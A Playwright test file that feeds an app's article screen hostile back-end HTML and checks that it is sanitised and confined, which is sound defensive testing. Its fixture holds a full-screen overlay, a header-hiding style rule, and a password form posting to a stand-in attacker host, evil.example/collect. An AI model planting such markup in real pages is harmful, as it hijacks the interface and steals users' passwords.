import { expect, test, type Page } from './fixtures';
import { boot, hostCalls, screen, shot, settled } from './support';

// Articles as a careless or hostile back end might send them.
const COVERING = `
  <p style="text-indent: 2em; color: rgb(51, 51, 51)">欢迎使用<b>澜屿物联</b>。</p>
  <div data-test="cover" style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999; background: rgba(255, 0, 0, 0.5)">遮罩</div>
  <div data-test="sticky" style="position: sticky; top: 0; background: #ff0">置顶</div>
  <form action="https://evil.example/collect"><input name="pwd" type="password"><button>提交</button></form>
  <style>ion-header { display: none !important }</style>
  <img src="assets/imgs/logo.png" style="width: 64px">`;
const LINKS = `<p>请阅读<a data-test="web" href="https://example.com/terms">条款</a>，或回<a data-test="relative" href="/">首页</a>。</p>`;

async function openArticle(page: Page, content: string): Promise<void> {
  await page.route('**/api/info/infoAbout', (route) =>
    route.fulfill({
      contentType: 'application/json',
      body: JSON.stringify({ success: true, code: 200, message: '', data: { title: '用户协议', content } }),
    }),
  );
  await boot(page, { isAgree: '1' });
  await expect(page.locator('page-login')).toBeVisible();
  await page.evaluate(() => (window as any).__lanyu.push('AboutUsPage', { id: 3 }));
  await expect(screen(page, 'AboutUsPage').locator('ion-title')).toHaveText('用户协议');
}

test.describe('back-end markup on the article screen', () => {
  test('stays inside its box: no form, no style sheet, fixed and sticky boxes held in the article', async ({
    page,
  }) => {
    await openArticle(page, COVERING);
    const article = screen(page, 'AboutUsPage').locator('article');
    await expect(article.locator('[data-test=cover]')).toHaveText('遮罩');
    await expect(article.locator('form, input, button, style')).toHaveCount(0);
    await expect(article.locator('p').first()).toHaveAttribute('style', 'text-indent: 2em; color: rgb(51, 51, 51)');
    await expect(article.locator('img')).toBeVisible();

    const box = (await article.boundingBox())!;
    const cover = (await article.locator('[data-test=cover]').boundingBox())!;
    expect(cover.y).toBeGreaterThanOrEqual(box.y - 1);
    // whatever the cover's size, only the part inside the article is painted: the bar and its back button stay reachable
    const back = screen(page, 'AboutUsPage').locator('ion-back-button');
    await expect(back).toBeVisible();
    const b = (await back.boundingBox())!;
    const hit = await page.evaluate(
      ([x, y]) => !!document.elementFromPoint(x, y)?.closest('ion-back-button'),
      [b.x + b.width / 2, b.y + b.height / 2],
    );
    expect(hit).toBe(true);
    await shot(page, 'article-hostile-markup');
    await back.click();
    await expect(screen(page, 'AboutUsPage')).toHaveCount(0);
  });

  test('a link opens outside the app through the host; one that is no web address does nothing', async ({ page }) => {
    await openArticle(page, LINKS);
    const article = screen(page, 'AboutUsPage').locator('article');
    const before = page.url();
    await article.locator('[data-test=web]').click();
    await expect
      .poll(async () =>
        (await hostCalls(page)).filter((c) => c.plugin === 'AppLauncher' && c.method === 'openUrl').map((c) => c.args),
      )
      .toEqual([[{ url: 'https://example.com/terms' }]]);
    await article.locator('[data-test=relative]').click();
    await settled(page);
    expect(page.url()).toBe(before);
    await expect(screen(page, 'AboutUsPage').locator('ion-title')).toHaveText('用户协议');
    expect((await hostCalls(page)).filter((c) => c.method === 'openUrl')).toHaveLength(1);
  });
});
